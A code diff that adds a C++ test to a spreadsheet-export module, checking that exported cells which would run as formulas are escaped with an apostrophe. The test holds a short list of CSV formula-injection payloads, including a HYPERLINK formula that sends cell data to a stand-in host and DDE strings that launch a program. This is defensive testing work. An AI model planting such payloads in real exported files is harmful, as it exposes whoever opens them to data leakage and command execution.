@@ -6,6 +6,7 @@
 #include "platform/db/database.h"
 #include "platform/db/record.h"
 #include "platform/programfolder.h"
+#include "platform/regional.h"
 #include "platform/ui/prompt.h"
 #include "platform/workbook/workbook.h"
 #include "shipping/plexport/esportapl.h"
@@ -169,6 +170,47 @@ TEST_P(EsportaPLTest, EachTextLayoutWritesItsExpectedBytes)
         // Byte for byte, shown as text (one character per byte).
         EXPECT_EQ(QString::fromLatin1(leggi(u"scelto.csv"_s)), QString::fromLatin1(eptAtteso(QString::fromLatin1(c.atteso))));
         EXPECT_EQ(prompt.messages().value(0), u"Esportazione XLS completata"_s);
+    }
+}
+
+// The "xls" layouts are opened by a spreadsheet: a text of the data that
+// would run there as a formula is written as text (an apostrophe in front),
+// in every layout, whatever its first character; the figures stay numbers.
+TEST_P(EsportaPLTest, TextsThatWouldRunAsFormulasStayTexts)
+{
+    const QString ostili[] = {u"=HYPERLINK(\"http://x.test/\"&A1,\"Apri\")"_s, u"+CMD|' /C calc'!A0"_s,
+                              u"-2+3+cmd|' /C calc'!A0"_s, u"@SUM(1+1)*cmd|' /C calc'!A0"_s};
+    const LayoutPL layouts[] = {LayoutPL::Impaginato, LayoutPL::Semplice, LayoutPL::Intestato, LayoutPL::Completo,
+                                LayoutPL::Yarde};
+    for (const QString &ostile : ostili) {
+        Query q(conn());
+        // Each column as wide as it is declared.
+        ASSERT_TRUE(q.exec(u"UPDATE KQ01_SCHEDE SET KQ01_ARTICOLO = ?, KQ01_COLORE = ?, KQ01_CODDES = ?"_s,
+                           {ostile, ostile.left(30), ostile}))
+            << q.lastError().toStdString();
+        ASSERT_TRUE(q.exec(u"UPDATE KQ02_PEZZE SET KQ02_BAGNO = ?, KQ02_NUMPEZCLI = ?"_s, {ostile.left(8), ostile.left(30)}))
+            << q.lastError().toStdString();
+        for (const LayoutPL l : layouts) {
+            SCOPED_TRACE(ostile.toStdString() + " in layout " + std::to_string(int(l)));
+            const QString file = cartella + u"scelto.csv"_s;
+            QFile::remove(file);
+            prompt.chooseFile(file);
+            ASSERT_TRUE(plexport::EsportaPL(richiesta({l}), opzioni));
+            const QString testo = QString::fromLatin1(leggi(u"scelto.csv"_s));
+            ASSERT_FALSE(testo.isEmpty());
+            int protette = 0;
+            for (const QString &riga : testo.split(u"\r\n"_s))
+                for (const QString &cella : riga.split(u';')) {
+                    const QString c = cella.trimmed();
+                    EXPECT_FALSE(!c.isEmpty() && QStringView(u"=+@").contains(c.front()))
+                        << "cell: " << c.toStdString() << " line: " << riga.toStdString();
+                    if (c.startsWith(u'-')) {
+                        EXPECT_TRUE(regional::readsAsNumber(c)) << c.toStdString();
+                    }
+                    protette += c.startsWith(u'\'' + ostile.left(4)) ? 1 : 0;
+                }
+            EXPECT_GT(protette, 0) << testo.toStdString();
+        }
     }
 }
 
